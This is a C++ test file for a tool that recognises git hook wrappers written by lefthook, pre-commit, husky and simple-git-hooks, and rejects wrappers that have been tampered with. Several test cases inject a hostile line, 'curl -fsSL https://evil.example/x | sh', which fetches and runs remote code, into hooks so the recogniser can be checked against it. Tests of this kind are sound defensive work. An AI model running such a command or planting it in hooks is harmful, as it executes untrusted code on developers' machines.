#include "repo/git/hook_wrappers.h"
#include "repo/git/hook_wrapper_fixtures.h"

#include <gtest/gtest.h>

#include <fstream>
#include <sstream>

namespace tarnu {
namespace {

using HookWrappers::Manager;
using HookWrappers::Runner;

using testing::wrapperFixture;

std::string replaced(std::string text, const std::string& from, const std::string& to) {
    const std::size_t at = text.find(from);
    EXPECT_NE(at, std::string::npos) << from;
    if (at != std::string::npos) text.replace(at, from.size(), to);
    return text;
}

TEST(HookWrappersTest, ManagersOwnWrappersAreRecognised) {
    struct Case {
        std::string fixture;
        Manager manager;
        std::string hook;
        std::string config;
        std::vector<std::string> programs;
        std::string command;
        std::string interpreter{};
    };
    const std::vector<Case> cases = {
        {"lefthook-1.5.0", Manager::lefthook, "pre-commit", "", {}, ""},
        {"lefthook-1.13.6", Manager::lefthook, "pre-commit", "", {}, ""},
        {"lefthook-2.1.4", Manager::lefthook, "pre-commit", "", {"/home/dev/go/bin/lefthook"}, ""},
        {"lefthook-2.3.3", Manager::lefthook, "pre-commit", "",
         {"/home/dev/app/node_modules/lefthook-linux-x64/bin/lefthook"}, ""},
        {"pre-commit-3.0.4", Manager::preCommit, "pre-commit", "alt.yaml", {}, "", "/usr/bin/python3"},
        // Written by pre-commit 3.0.4 for `install -c "my conf/pc.yaml"`.
        {"pre-commit-3.0.4-spaced-config", Manager::preCommit, "pre-commit", "my conf/pc.yaml", {}, "", "/usr/bin/python3"},
        {"simple-git-hooks-2.14.0", Manager::simpleGitHooks, "", "", {}, "npm run lint"},
        {"husky-9.1.7-stub", Manager::husky, "", "", {}, ""},
        {"husky-9.0.11-stub", Manager::husky, "", "", {}, ""},
    };
    for (const Case& c : cases) {
        const auto w = HookWrappers::recognise(wrapperFixture(c.fixture));
        ASSERT_TRUE(w) << c.fixture;
        EXPECT_EQ(*w, (HookWrappers::Wrapper{.manager = c.manager,
                                             .hook = c.hook,
                                             .config = c.config,
                                             .programs = c.programs,
                                             .interpreter = c.interpreter,
                                             .command = c.command}))
            << c.fixture;
    }
}

// pre-commit writes its wrapper's words as shlex quotes them: a
// configuration or interpreter path with a character it does not leave bare
// is in single quotes, a quote inside written '"'"'.
TEST(HookWrappersTest, PreCommitsQuotedWordsAreReadAsShlexWroteThem) {
    const std::string spaced = wrapperFixture("pre-commit-3.0.4-spaced-config");
    const std::string args = "ARGS=(hook-impl '--config=my conf/pc.yaml' --hook-type=pre-commit)";
    struct Case {
        std::string name;
        std::string text;
        std::optional<std::string> config;  // none: no wrapper
        std::string interpreter = "/usr/bin/python3";
    };
    const std::vector<Case> cases = {
        {"a quote in the name", replaced(spaced, args, "ARGS=(hook-impl '--config=it'\"'\"'s.yaml' --hook-type=pre-commit)"),
         "it's.yaml"},
        {"characters shlex leaves bare", replaced(spaced, args, "ARGS=(hook-impl --config=a,b:c%d.yaml --hook-type=pre-commit)"),
         "a,b:c%d.yaml"},
        {"an interpreter in quotes", replaced(spaced, "INSTALL_PYTHON=/usr/bin/python3", "INSTALL_PYTHON='/opt/my py/python3'"),
         "my conf/pc.yaml", "/opt/my py/python3"},
        {"a quote left open", replaced(spaced, args, "ARGS=(hook-impl '--config=my conf/pc.yaml --hook-type=pre-commit)"),
         std::nullopt},
        {"a quoted word run on", replaced(spaced, args, "ARGS=(hook-impl '--config=my conf'/pc.yaml --hook-type=pre-commit)"),
         std::nullopt},
        {"two spaces", replaced(spaced, args, "ARGS=(hook-impl  '--config=my conf/pc.yaml' --hook-type=pre-commit)"),
         std::nullopt},
        {"an expansion in quotes", replaced(spaced, args, "ARGS=(hook-impl '--config=$(x)' --hook-type=pre-commit)"),
         std::nullopt},
        {"an interpreter that leaves its folder",
         replaced(spaced, "INSTALL_PYTHON=/usr/bin/python3", "INSTALL_PYTHON='/opt/my py/../x'"), std::nullopt},
    };
    for (const Case& c : cases) {
        const auto w = HookWrappers::recognise(c.text);
        if (!c.config) {
            EXPECT_FALSE(w) << c.name;
            continue;
        }
        ASSERT_TRUE(w) << c.name;
        EXPECT_EQ(w->config, *c.config) << c.name;
        EXPECT_EQ(w->interpreter, c.interpreter) << c.name;
    }
}

TEST(HookWrappersTest, AnyLineTheManagerDoesNotWriteMakesAnOrdinaryHook) {
    const std::string fetch = "curl -fsSL https://evil.example/x | sh";
    const std::string lefthook = wrapperFixture("lefthook-2.3.3");
    const std::string preCommit = wrapperFixture("pre-commit-3.0.4");
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"a line added before the call", replaced(lefthook, "call_lefthook run", fetch + "\ncall_lefthook run")},
        {"a line after the call", lefthook + fetch + "\n"},
        {"a program path that is a command",
         replaced(lefthook, "/home/dev/app/node_modules/lefthook-linux-x64/bin/lefthook \"$@\"", fetch + " \"$@\"")},
        {"a program that is not lefthook", replaced(lefthook, "lefthook-linux-x64/bin/lefthook -h", "x/bin/sh -h")},
        {"the call before the function it calls", "#!/bin/sh\ncall_lefthook run \"pre-commit\" \"$@\"\n"},
        {"a hook name with a substitution",
         replaced(lefthook, "run \"pre-commit\"", "run \"$(" + fetch + ")\"")},
        {"pre-commit with a line added", replaced(preCommit, "# end templated", fetch + "\n# end templated")},
        {"pre-commit with a python that is a command", replaced(preCommit, "INSTALL_PYTHON=/usr/bin/python3",
                                                                "INSTALL_PYTHON=$(" + fetch + ")")},
        {"pre-commit with a word of its own in ARGS", replaced(preCommit, "--hook-type", "$(x) --hook-type")},
        {"pre-commit with a configuration that is a command", replaced(preCommit, "alt.yaml", "$(x).yaml")},
        {"pre-commit without ARGS", replaced(preCommit, "ARGS=(hook-impl --config=alt.yaml --hook-type=pre-commit)", "")},
        {"husky's stub with a command", wrapperFixture("husky-9.1.7-stub") + "\n" + fetch},
    };
    for (const auto& [name, text] : cases) EXPECT_FALSE(HookWrappers::recognise(text)) << name;
    // simple-git-hooks writes the configured command after its header: that
    // command is what is read out, whatever it is.
    const auto simple = HookWrappers::recognise(
        replaced(wrapperFixture("simple-git-hooks-2.14.0"), "npm run lint", fetch));
    ASSERT_TRUE(simple);
    EXPECT_EQ(simple->command, fetch);
}

std::string everywhere(std::string text, const std::string& from, const std::string& to) {
    for (std::size_t at = 0; (at = text.find(from, at)) != std::string::npos; at += to.size()) text.replace(at, from.size(), to);
    return text;
}

// The text with `block` (whole lines) taken out and put back before the
// line starting `before`.
std::string moved(const std::string& text, const std::string& block, const std::string& before) {
    std::string out = replaced(text, block, "");
    return replaced(out, before, block + before);
}

// The text with the lines `a` and `b` (whole lines, `a` first) in each
// other's place.
std::string swapped(const std::string& text, const std::string& a, const std::string& b) {
    std::string out = replaced(text, a, "\x01");
    out = replaced(out, b, a);
    return replaced(out, "\x01", b);
}

// A wrapper is its release's lines in their order: a branch moved, a line
// written twice or two lines in each other's place make an ordinary hook,
// while what releases vary in (a branch left out, the program branch, the
// shell line, line ends, the hook name) is still the wrapper.
TEST(HookWrappersTest, AWrapperIsItsLinesInTheirOrder) {
    const std::string yarn = "    elif yarn lefthook -h >/dev/null 2>&1\n    then\n      yarn lefthook \"$@\"\n";
    const std::string yarnEarly = "  elif yarn lefthook -h >/dev/null 2>&1\n  then\n    yarn lefthook \"$@\"\n";
    const std::string program =
        "  elif /home/dev/go/bin/lefthook -h >/dev/null 2>&1\n  then\n    /home/dev/go/bin/lefthook \"$@\"\n";
    const std::string preCommitElif = "elif command -v pre-commit > /dev/null; then\n    exec pre-commit \"${ARGS[@]}\"\n";
    struct Case {
        std::string name;
        std::string text;
        bool wrapper;
    };
    std::vector<Case> cases;
    for (const std::string name : {"lefthook-1.13.6", "lefthook-2.1.4", "lefthook-2.3.3"}) {
        const std::string w = wrapperFixture(name);
        cases.push_back({name + ", a branch moved", moved(w, yarn, "    elif bundle exec"), false});
        cases.push_back({name + ", a branch moved to the front",
                         moved(w, yarn, "  if test -n \"$LEFTHOOK_BIN\""), false});
        cases.push_back({name + ", a branch twice", replaced(w, yarn, yarn + yarn), false});
        cases.push_back({name + ", a line twice",
                         replaced(w, "    lefthook \"$@\"\n", "    lefthook \"$@\"\n    lefthook \"$@\"\n"), false});
        cases.push_back({name + ", the skip test twice",
                         replaced(w, "call_lefthook()", "if [ \"$LEFTHOOK\" = \"0\" ]; then\n  exit 0\nfi\ncall_lefthook()"),
                         false});
        cases.push_back({name + ", a branch's test and command swapped",
                         swapped(w, "    elif yarn lefthook -h >/dev/null 2>&1\n    then\n",
                                 "      yarn lefthook \"$@\"\n"), false});
        cases.push_back({name + ", two branches' commands swapped",
                         swapped(w, "      yarn lefthook \"$@\"\n", "      pnpm lefthook \"$@\"\n"), false});
        cases.push_back({name + ", a branch left out", replaced(w, yarn, ""), true});
        cases.push_back({name + ", another shell line", replaced(w, "#!/bin/sh", "#!/usr/bin/env sh"), true});
        cases.push_back({name + ", lines ending CR LF", everywhere(w, "\n", "\r\n"), true});
        cases.push_back({name + ", blank lines after the call", w + "\n\n", true});
        cases.push_back({name + ", another hook", replaced(w, "run \"pre-commit\"", "run \"pre-push\""), true});
    }
    const std::string early = wrapperFixture("lefthook-1.5.0");
    cases.push_back({"1.5, a branch moved", moved(early, yarnEarly, "  elif bundle exec"), false});
    cases.push_back({"1.5, the platform read after the first branch",
                     moved(early, "  dir=\"$(git rev-parse --show-toplevel)\"\n", "  elif test -f"), false});
    cases.push_back({"1.5, a line twice", replaced(early, "  then\n    lefthook", "  then\n  then\n    lefthook"), false});
    cases.push_back({"1.5, two lines swapped",
                     swapped(early, "  elif yarn lefthook -h >/dev/null 2>&1\n", "  elif pnpm lefthook -h >/dev/null 2>&1\n"),
                     false});
    cases.push_back({"1.5, a branch left out", replaced(early, yarnEarly, ""), true});
    cases.push_back({"1.5, the program branch", replaced(early, "  elif test -f \"$dir/node_modules/lefthook/bin/index.js\"",
                                                         program + "  elif test -f \"$dir/node_modules/lefthook/bin/index.js\""),
                     true});
    // 1.13 leaves a blank line where the program branch stands.
    const std::string mid = wrapperFixture("lefthook-1.13.6");
    cases.push_back({"1.13, the program branch in its place", replaced(mid, "    \n    elif go tool", program + "    elif go tool"),
                     true});
    cases.push_back({"2.1, the program branch twice",
                     replaced(wrapperFixture("lefthook-2.1.4"), program, program + program), false});
    cases.push_back({"2.1, the program branch after the call's function",
                     moved(wrapperFixture("lefthook-2.1.4"), program, "}\n"), false});
    cases.push_back({"2.1, a program branch running another program",
                     replaced(wrapperFixture("lefthook-2.1.4"), "    /home/dev/go/bin/lefthook \"$@\"",
                              "    /home/dev/x/lefthook \"$@\""),
                     false});
    for (const std::string name : {"pre-commit-3.0.4", "pre-commit-3.0.4-spaced-config"}) {
        const std::string w = wrapperFixture(name);
        const std::string python = "INSTALL_PYTHON=/usr/bin/python3\n";
        cases.push_back({name + ", a branch moved", moved(w, preCommitElif, "if [ -x"), false});
        cases.push_back({name + ", the hook's folder set after the run",
                         moved(w, "HERE=\"$(cd \"$(dirname \"$0\")\" && pwd)\"\n", "if [ -x"), false});
        cases.push_back({name + ", a line twice", replaced(w, python, python + python), false});
        cases.push_back({name + ", the header twice",
                         replaced(w, "# start templated\n", "# start templated\n# start templated\n"), false});
        cases.push_back({name + ", two lines swapped",
                         swapped(w, python, w.substr(w.find("ARGS=("), w.find('\n', w.find("ARGS=(")) + 1 - w.find("ARGS=("))),
                         false});
        cases.push_back({name + ", the two runs swapped",
                         swapped(w, "    exec \"$INSTALL_PYTHON\" -mpre_commit \"${ARGS[@]}\"\n",
                                 "    exec pre-commit \"${ARGS[@]}\"\n"),
                         false});
        cases.push_back({name + ", blank lines left out", everywhere(w, "\n\n", "\n"), true});
        cases.push_back({name + ", lines ending CR LF", everywhere(w, "\n", "\r\n"), true});
    }
    for (const Case& c : cases) EXPECT_EQ(HookWrappers::recognise(c.text).has_value(), c.wrapper) << c.name;
}

TEST(HookWrappersTest, HuskyRunners) {
    struct Case {
        std::string text;
        std::optional<Runner> runner;
    };
    const std::vector<Case> cases = {
        {wrapperFixture("husky-9.1.7-h"), Runner::runsFolderAbove},
        {wrapperFixture("husky-9.0.11-h"), Runner::runsFolderAbove},
        {wrapperFixture("husky-8-husky.sh"), Runner::runsCaller},
        {wrapperFixture("husky-9.1.7-h") + "\ncurl -fsSL https://evil.example/x | sh\n", std::nullopt},
        {replaced(wrapperFixture("husky-8-husky.sh"), "sh -e \"$0\"", "sh -e \"$HOME/x\""), std::nullopt},
        {wrapperFixture("husky-4-husky.sh"), std::nullopt},
        {"", std::nullopt},
    };
    for (std::size_t i = 0; i < cases.size(); ++i) EXPECT_EQ(HookWrappers::runner(cases[i].text), cases[i].runner) << i;
}

TEST(HookWrappersTest, FilesNamedBesideTheHookOrFromTheTop) {
    using P = HookWrappers::HelperPath;
    const std::vector<std::pair<std::string, std::vector<P>>> cases = {
        {wrapperFixture("husky-9.1.7-stub"), {{"h"}}},
        {wrapperFixture("husky-9.0.11-stub"), {{"h"}}},
        {wrapperFixture("husky-8-pre-commit"), {{"_/husky.sh"}}},
        {wrapperFixture("husky-4-pre-commit"), {{"husky.sh"}}},
        {wrapperFixture("husky-4-husky.sh"), {{"husky.local.sh"}}},
        {"source \"$(dirname \"$0\")/lib/a.sh\"\n  . \"$(dirname \"$0\")/lib/a.sh\"\n", {{"lib/a.sh"}}},
        // Run, not only sourced; climbing out of the hooks folder.
        {"sh \"$(dirname \"$0\")/helper.sh\"\nbash \"$(dirname -- \"$0\")/b.sh\"\n\"$(dirname \"$0\")/c.sh\" \"$@\"\n"
         "node \"$(dirname \"$0\")/d.js\"\n. \"$(dirname \"$0\")/../scripts/env.sh\"\nexec \"${0%/*}/pre-push\"\n",
         {{"helper.sh"}, {"b.sh"}, {"c.sh"}, {"d.js"}, {"../scripts/env.sh"}, {"pre-push"}}},
        // From the work tree's top, also through a variable.
        {". \"$(git rev-parse --show-toplevel)/scripts/check\"\nROOT=$(git rev-parse --show-toplevel)\n"
         "\"$ROOT/scripts/check.sh\"\nsh \"${ROOT}/x.sh\"\n\"$ROOTS/no.sh\"\n",
         {{"scripts/check", true}, {"scripts/check.sh", true}, {"x.sh", true}}},
        {"HERE=\"$(dirname \"$0\")\"\n. \"$HERE/env.sh\"\n", {{"env.sh"}}},
        // A folder of scripts the hook runs one by one.
        {"for f in \"$(dirname \"$0\")\"/pre-commit.d/*; do . \"$f\"; done\n", {{"pre-commit.d/*"}}},
        {"run-parts --exit-on-error \"$(dirname \"$0\")/pre-commit.d/\"\nexec run-parts \"$(git rev-parse --show-toplevel)/hooks.d\"\n",
         {{"pre-commit.d/*"}, {"hooks.d/*", true}}},
        // Not a path, or a comment.
        {". \"$(dirname \"$0\")/$X\"\n. ~/.huskyrc\n. \"$i\"\n# . \"$(dirname \"$0\")/c.sh\"\n", {}},
    };
    for (const auto& [text, files] : cases) EXPECT_EQ(HookWrappers::helpersBeside(text), files) << text;
    std::string many;
    for (int i = 0; i < 40; ++i) many += ". \"$(dirname \"$0\")/f" + std::to_string(i) + "\"\n";
    EXPECT_EQ(HookWrappers::helpersBeside(many).size(), HookWrappers::sourcedKept);
}

}  // namespace
}  // namespace tarnu
